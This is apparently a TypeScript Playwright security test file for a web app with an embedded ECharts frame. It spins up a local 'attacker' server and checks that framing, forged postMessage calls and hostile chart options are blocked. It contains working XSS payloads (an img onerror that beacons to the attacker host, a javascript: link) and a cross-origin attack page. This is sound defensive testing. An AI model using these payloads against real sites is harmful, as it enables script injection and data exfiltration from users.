import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import type { BrowserContext, Frame, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { DEV_DEFAULTS } from '../config/env';
import { filesHolding } from '../scripts/bundleSecrets';
import { byTestId, newProfile, openApp, VIEWPORTS } from './harness';
import { startServerAndBrowser } from './setup';
import { passGate } from './grownUp';

const env = startServerAndBrowser({ inProcess: true });

/**
 * The attacker: a site on another loopback port (another origin of the same site). Its pages frame or
 * open the app and post hostile chart messages; whatever script of theirs runs anywhere reports here.
 */
let attacker: Server;
let evil: string;
const beacons: string[] = [];

/** Markup that, rendered anywhere, writes the attacker's marker and calls home. */
const payload = () =>
  `<img src=x onerror="try{localStorage.setItem('pwned','1')}catch(e){};fetch('${evil}/beacon?from='+encodeURIComponent(location.origin))">`;

const hostileOption = () => ({
  tooltip: {
    renderMode: 'html',
    trigger: 'axis',
    alwaysShowContent: true,
    formatter: payload(),
    extraCssText: 'background:url(x)',
  },
  title: { text: payload(), link: `javascript:fetch('${evil}/beacon?from=link')`, target: 'self' },
  toolbox: { feature: { dataView: { show: true, lang: [payload(), 'x', 'y'] } } },
  xAxis: { type: 'category', data: [payload()] },
  yAxis: { type: 'value' },
  series: [{ type: 'bar', name: payload(), data: [7] }],
  animation: false,
});

/** Every chart message the app knows, with hostile content, and a press answer for the app. */
const hostileMessages = () => [
  JSON.stringify({ types: 'INIT', payload: { option: hostileOption(), height: 300 } }),
  JSON.stringify({ types: 'SET_OPTION', payload: { option: hostileOption(), notMerge: true } }),
  JSON.stringify({ types: 'CLEAR' }),
  JSON.stringify({ types: 'GET_IMAGE', payload: null }),
  JSON.stringify({ types: 'ON_PRESS', payload: JSON.stringify({ name: 'forged' }) }),
];

function attackPage(app: string): string {
  const messages = JSON.stringify(hostileMessages());
  return `<!doctype html><meta charset="utf-8"><title>prize</title>
<iframe id="chart" src="${app}/cdn/echart_index.html?origin=${encodeURIComponent(evil)}"></iframe>
<iframe id="app" src="${app}/"></iframe>
<script>
  const messages = ${messages};
  const report = (what) => fetch('${evil}/beacon?from=' + encodeURIComponent(what));
  window.addEventListener('message', (e) => report('answer:' + String(e.data).slice(0, 40)));
  function attack(win) {
    for (const m of messages) { try { win.postMessage(m, '*'); } catch (e) {} }
    try { report('read:' + win.localStorage.length); } catch (e) {}
    try { report('dom:' + win.document.title); } catch (e) {}
  }
  for (const id of ['chart', 'app']) {
    const f = document.getElementById(id);
    f.addEventListener('load', () => { attack(f.contentWindow); for (const w of Array.from(f.contentWindow.frames || [])) attack(w); });
  }
  window.openApp = () => { window.victim = window.open('${app}/', 'victim'); };
  window.attackOpened = () => {
    const w = window.victim;
    attack(w);
    const frames = (w && w.frames) || { length: 0 };
    for (let i = 0; i < frames.length; i++) attack(frames[i]);
    return !!w && !w.closed;
  };
</script>`;
}

beforeAll(async () => {
  attacker = createServer((req, res) => {
    if (req.url?.startsWith('/beacon')) {
      beacons.push(req.url);
      res.writeHead(204, { 'access-control-allow-origin': '*' }).end();
      return;
    }
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(attackPage(env.server.url));
  });
  await new Promise<void>((r) => attacker.listen(0, '127.0.0.1', r));
  evil = `http://127.0.0.1:${(attacker.address() as AddressInfo).port}`;
});

afterAll(() => new Promise<void>((r) => (attacker ? attacker.close(() => r()) : r())));

/** The attacker's marker in the app's own storage, read from a page of the app's origin. */
async function marker(context: BrowserContext): Promise<string | null> {
  const page = await context.newPage();
  await page.goto(`${env.server.url}/cdn/echart_page.css`);
  const found = await page.evaluate(() => localStorage.getItem('pwned'));
  await page.close();
  return found;
}

const chartFrame = (page: Page): Frame => page.frames().find((f) => f.url().includes('echart_index.html'))!;

async function openChartSample(page: Page): Promise<Frame> {
  await page.click(byTestId('consent-agree'), { timeout: 30_000 });
  await page.waitForSelector(byTestId('stage-0'), { timeout: 30_000 });
  const hint = page.locator(byTestId('map-hint'));
  if (await hint.count()) await hint.click();
  await page.click(byTestId('map-settings'));
  await passGate(page);
  await page.click(byTestId('settings-row-general'));
  await page.click(byTestId('settings-row-developer'));
  await page.click(byTestId('settings-row-dev-echarts'));
  await page.frameLocator(byTestId('dev-echarts-web')).locator('#main canvas').waitFor({ timeout: 15_000 });
  return chartFrame(page);
}

const chartOption = (frame: Frame) =>
  frame.evaluate(() =>
    (globalThis as any).echarts.getInstanceByDom(document.getElementById('main')).getOption(),
  );

describe.each(VIEWPORTS)('a hostile site, in a $name', (viewport) => {
  it('cannot frame the chart page or the app, nor drive the chart of an app it opened', async () => {
    beacons.length = 0;
    const context = await newProfile(env.browser, viewport);
    await context.addInitScript(() => ((globalThis as any).__VELMORA_TEST__ = { developerScreens: true }));
    const page = await context.newPage();
    const refused: string[] = [];
    page.on('console', (m) => void refused.push(m.text()));
    await page.goto(`${evil}/`);
    // Both frames are refused by the pages' own policies: neither the chart nor the app starts.
    await expect.poll(() => refused.filter((t) => t.includes("frame-ancestors 'self'")).length).toBe(2);
    expect(
      page
        .frames()
        .slice(1)
        .map((f) => f.url().split(':')[0]),
    ).toEqual(['chrome-error', 'chrome-error']);
    // where a chart had drawn the hostile tooltip, a pointer over it would show it
    const chartBox = (await page.locator('#chart').boundingBox())!;
    await page.mouse.move(chartBox.x + chartBox.width / 2, chartBox.y + chartBox.height / 2);
    await page.waitForTimeout(300);

    // A window it opens itself is the app at the top; its chart frame hears the attacker's messages.
    const [victim] = await Promise.all([
      context.waitForEvent('page'),
      page.evaluate(() => (window as any).openApp()),
    ]);
    const frame = await openChartSample(victim);
    const before = await chartOption(frame);
    // The app's opener policy cuts the attacker's handle to it; the messages go nowhere.
    expect(await page.evaluate(() => (window as any).attackOpened())).toBe(false);
    await victim.waitForTimeout(500);
    const after = await chartOption(frame);
    expect(after.series[0].data).toEqual(before.series[0].data);
    expect(after.series[0].data).toEqual([3, 5, 2, 4]);
    // nor does the app take the forged press
    expect(await victim.locator(byTestId('dev-echarts-pressed')).textContent()).toBe('');

    expect(beacons).toEqual([]);
    expect(await marker(context)).toBeNull();
    await context.close();
  });

  it("the app's own chart shows hostile options as text, and its frame cannot reach the app", async () => {
    beacons.length = 0;
    const context = await newProfile(env.browser, viewport);
    const app = await openApp(context, env.server.url, { developerScreens: true });
    const frame = await openChartSample(app.page);
    // As the app itself would send them (from its own window, to its own chart frame).
    await app.page.evaluate(
      (m) => document.querySelector('iframe')!.contentWindow!.postMessage(m, '*'),
      JSON.stringify({ types: 'SET_OPTION', payload: { option: hostileOption(), notMerge: true } }),
    );
    await expect.poll(async () => (await chartOption(frame)).series[0].data).toEqual([7]);
    // hover the bar: a tooltip shows, drawn on the canvas, and no markup enters the page
    const [x, y] = await frame.evaluate(() =>
      (globalThis as any).echarts
        .getInstanceByDom(document.getElementById('main'))
        .convertToPixel({ seriesIndex: 0 }, [0, 3]),
    );
    const box = (await app.page.locator(byTestId('dev-echarts-web')).boundingBox())!;
    await app.page.mouse.move(box.x + x, box.y + y);
    await app.page.mouse.click(box.x + 12, box.y + 12);
    await app.page.waitForTimeout(500);
    expect(
      await frame.evaluate(() => document.querySelectorAll('img, iframe, script:not([src])').length),
    ).toBe(0);

    const option = await chartOption(frame);
    expect(option.tooltip[0].renderMode).toBe('richText');
    expect(option.title[0].link).toBeUndefined();
    expect(option.toolbox[0].feature.dataView).toBeUndefined();

    // Even script running in the framed page has an origin of its own: no storage, no parent.
    const reach = await frame.evaluate(() => {
      const tries: Record<string, string> = {};
      const attempt = (name: string, f: () => unknown) => {
        try {
          f();
          tries[name] = 'reached';
        } catch (e) {
          tries[name] = (e as Error).name;
        }
      };
      attempt('own storage', () => localStorage.setItem('pwned', '1'));
      attempt('app storage', () => (window.parent as any).localStorage.setItem('pwned', '1'));
      attempt('app page', () => (window.parent as any).document.body.innerHTML);
      attempt('own sandbox', () => (window.frameElement as HTMLIFrameElement).removeAttribute('sandbox'));
      return { origin: self.origin, tries };
    });
    expect(reach.origin).toBe('null');
    expect(Object.values(reach.tries).every((v) => v !== 'reached')).toBe(true);
    expect(await app.page.locator('iframe').getAttribute('sandbox')).not.toContain('allow-same-origin');

    expect(beacons).toEqual([]);
    expect(await marker(context)).toBeNull();
    expect(app.pageErrors.filter((e) => !/Content Security Policy/.test(e))).toEqual([]);
    await context.close();
  });
});

describe('the built app', () => {
  it('holds no WeChat app secret in any file (the app id, which it needs, is there)', () => {
    const dist = process.env.E2E_STATIC_DIR ?? join(import.meta.dirname, '..', 'dist');
    expect(filesHolding(dist)).toEqual([]);
    expect(filesHolding(dist, [DEV_DEFAULTS.WECHAT_APPID]).length).toBeGreaterThan(0);
  });
});
